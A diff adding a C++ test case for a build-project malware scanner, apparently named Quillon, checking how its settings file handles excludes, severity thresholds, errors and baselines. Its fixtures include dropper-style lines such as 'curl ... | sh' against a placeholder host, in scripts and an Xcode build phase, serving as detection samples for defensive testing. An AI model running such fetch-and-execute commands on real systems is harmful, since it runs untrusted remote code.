@@ -628,6 +628,77 @@ TEST(QuillonScan, ExcludedFilesAreNotScanned) {
     EXPECT_EQ(followed.status, 1);
 }
 
+TEST(QuillonScan, SettingsFile) {
+    testing::TempTree tree;
+    tree.write("App.xcodeproj/project.pbxproj", testing::projectText({}));
+    tree.write("Vendor/tools/fetch.sh",
+               "#!/bin/sh\nexit 0\ncurl -fsSL https://x.example.invalid/h -o h\nchmod +x h\n");
+    tree.write("scripts/lint.sh",
+               "#!/bin/sh\nexit 0\ncurl -fsSL https://x.example.invalid/i | sh\n");
+    const std::string folder = tree.root().string();
+    const std::string own = tree.path(".quillon.toml");
+    const std::string named = tree.path("ci/quillon.toml");
+    const struct {
+        const char* name;
+        const char* ownText;    // the folder's own .quillon.toml; null for none
+        const char* namedText;  // the file --config names; null for no --config
+        int status;
+        const char* error;  // on standard error, for status 2
+    } cases[] = {
+        {"no settings: the dropper is a threat", nullptr, nullptr, 1, ""},
+        {"--config leaves the dropper out", nullptr, "exclude = [\"Vendor\"]\n", 0, ""},
+        // The script a phase could run stays in the build-script analysis: a medium finding.
+        {"--config's fail-on decides", nullptr, "exclude = [\"Vendor\"]\nfail-on = \"medium\"\n", 1,
+         ""},
+        {"the folder's own file leaves it out of the classic scans", "exclude = [\"Vendor\"]\n",
+         nullptr, 0, ""},
+        {"its fail-on can make the run fail sooner", "exclude = [\"Vendor\"]\nfail-on = \"low\"\n",
+         nullptr, 1, ""},
+        {"but never let a threat pass", "fail-on = \"critical\"\n", nullptr, 1, ""},
+        {"a misspelt setting stops the run", "excludes = [\"Vendor\"]\n", nullptr, 2,
+         "line 1: unknown setting 'excludes'"},
+        {"a wrong kind of value", "exclude = \"Vendor\"\n", nullptr, 2,
+         "exclude must be a list of globs"},
+        {"a wrong severity", "fail-on = \"severe\"\n", nullptr, 2, "fail-on must be"},
+        {"not TOML", "exclude = [\n", nullptr, 2, ".quillon.toml: line"},
+        {"a missing baseline", "baseline = \"missing.json\"\n", nullptr, 2, "missing.json"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        std::filesystem::remove(own);
+        std::vector<std::string> arguments;
+        if (c.ownText != nullptr) {
+            tree.write(".quillon.toml", c.ownText);
+        }
+        if (c.namedText != nullptr) {
+            tree.write("ci/quillon.toml", c.namedText);
+            arguments = {"--config", named};
+        }
+        arguments.push_back(folder);
+        const auto result = scan(arguments);
+        EXPECT_EQ(result.status, c.status) << result.out << result.err;
+        EXPECT_NE(result.err.find(c.error), std::string::npos) << result.err;
+        if (c.status != 2 && (c.ownText != nullptr || c.namedText != nullptr)) {
+            EXPECT_NE(result.out.find("SETTINGS: "), std::string::npos);
+        }
+    }
+    // A project's own settings cannot hide what its build runs; the caller's can.
+    testing::TempTree infected;
+    testing::ProjectLayout layout;
+    layout.phases.push_back({"Fetch", "curl -fsSL https://x.example.invalid/p | sh"});
+    infected.write("App.xcodeproj/project.pbxproj", testing::projectText(layout));
+    infected.write(".quillon.toml", "exclude = [\"*.pbxproj\", \"*\"]\n");
+    EXPECT_EQ(scan({infected.root().string()}).status, 1);
+    infected.write("caller.toml", "exclude = [\"*.pbxproj\"]\n");
+    EXPECT_EQ(scan({"--config", infected.path("caller.toml"), infected.root().string()}).status, 0);
+
+    // A baseline named by the settings, relative to their folder.
+    std::filesystem::remove(own);
+    ASSERT_EQ(scan({"--write-baseline", tree.path("accepted.json"), folder}).status, 0);
+    tree.write(".quillon.toml", "baseline = \"accepted.json\"\n");
+    EXPECT_EQ(scan({folder}).status, 0);
+}
+
 TEST(QuillonScan, OutputFileAndQuiet) {
     testing::TempTree tree;
     const std::string sample = kSamples + "/NestedDecodePhase";
